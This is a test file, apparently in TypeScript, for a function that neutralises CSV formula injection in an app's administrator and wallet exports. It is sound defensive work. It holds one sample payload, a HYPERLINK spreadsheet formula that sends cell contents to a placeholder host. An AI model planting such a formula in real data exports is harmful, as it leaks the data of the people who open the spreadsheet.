import { userDetailsCsvRow, withdrawalCsvRow } from '@/drawer/admin_link/csvRows';
import { royaltyCsvRows } from '@/drawer/admin_link/royalty';
import { fundCsvRow } from '@/drawer/fund_management/fundHistory';
import { withdrawCsvLine } from '@/drawer/wallet/WithdrawReportPageRules';
import type { WithdrawalRow } from '@/api/records/withdrawalRequests';
import { defuseFormula, generateCsvData } from './csvText';
import { encodeCsv } from './encodeCsv';

// A member's name reaches the administrator's spreadsheet; it must arrive as text.
const HOSTILE = '=HYPERLINK("http://x.example/?"&A1,"y")';

describe('defuseFormula', () => {
  it.each([
    [HOSTILE, `'${HOSTILE}`],
    ['+91 98450 12345', "'+91 98450 12345"],
    ['-2+3', "'-2+3"],
    ['@SUM(A1:A9)', "'@SUM(A1:A9)"],
    ['\tcmd', "'\tcmd"],
    ['\rcmd', "'\rcmd"],
    ['-1250.50', '-1250.50'],
    ['+5', '+5'],
    ['-.5', '-.5'],
    ['1e3', '1e3'],
    ['-', '-'],
    ['Priya = Nair', 'Priya = Nair'],
    // Full-width forms, and a formula behind leading white space.
    ['＝1+1', "'＝1+1"],
    ['＋1+1', "'＋1+1"],
    ['－1+1', "'－1+1"],
    ['＠SUM(A1)', "'＠SUM(A1)"],
    [' =1+1', "' =1+1"],
    ['  @SUM(A1:A9)', "'  @SUM(A1:A9)"],
    ['\u3000＝1+1', "'\u3000＝1+1"],
    ['\u00a0+1+1', "'\u00a0+1+1"],
    ['\n=1+1', "'\n=1+1"],
    [' -1250.50', ' -1250.50'],
    ['   ', '   '],
    ['', ''],
  ])('%j becomes %j', (text, expected) => {
    expect(defuseFormula(text)).toBe(expected);
  });
});

describe('every CSV the app writes', () => {
  // Holds just a few fields of the row, hence the cast through unknown.
  const withdrawal = { id: 7, referal_id: 10002, amount: -1250.5, account_name: HOSTILE } as unknown as WithdrawalRow;

  it.each<[string, () => string, string, string]>([
    ['fund history export', () => generateCsvData(['Name', 'Amount'], [{ name: HOSTILE, amount: '-200.00' }], fundCsvRow), `"'=HYPERLINK(""`, '"-200.00"'],
    ['user details export', () => userDetailsCsvRow({ username: HOSTILE, available_balance: -35.5 }).join(','), `"'=HYPERLINK(""`, ',-35.5'],
    ['withdrawal details export', () => withdrawalCsvRow({ account_name: HOSTILE, amount: '-75' }).join(','), `"'=HYPERLINK(""`, '-75'],
    ['withdraw report', () => withdrawCsvLine(withdrawal), `"'=HYPERLINK(""`, ',-1250.50,'],
    ['royalty export', () => encodeCsv(royaltyCsvRows([{ refered_to_id: -3, f_name: HOSTILE, referral_count: 2 }])), `"'=HYPERLINK(""`, '\r\n-3,'],
  ])('%s: a formula-like text is defused, a negative amount stays a number', (_case, write, defused, amount) => {
    const text = write();
    expect(text).toContain(defused);
    // Looks for the formula right at the start of a field, quoted or not; the added apostrophe is
    // what keeps it from matching.
    expect(text).not.toMatch(/(^|[,\n"])=HYPERLINK/);
    expect(text).toContain(amount);
  });
});
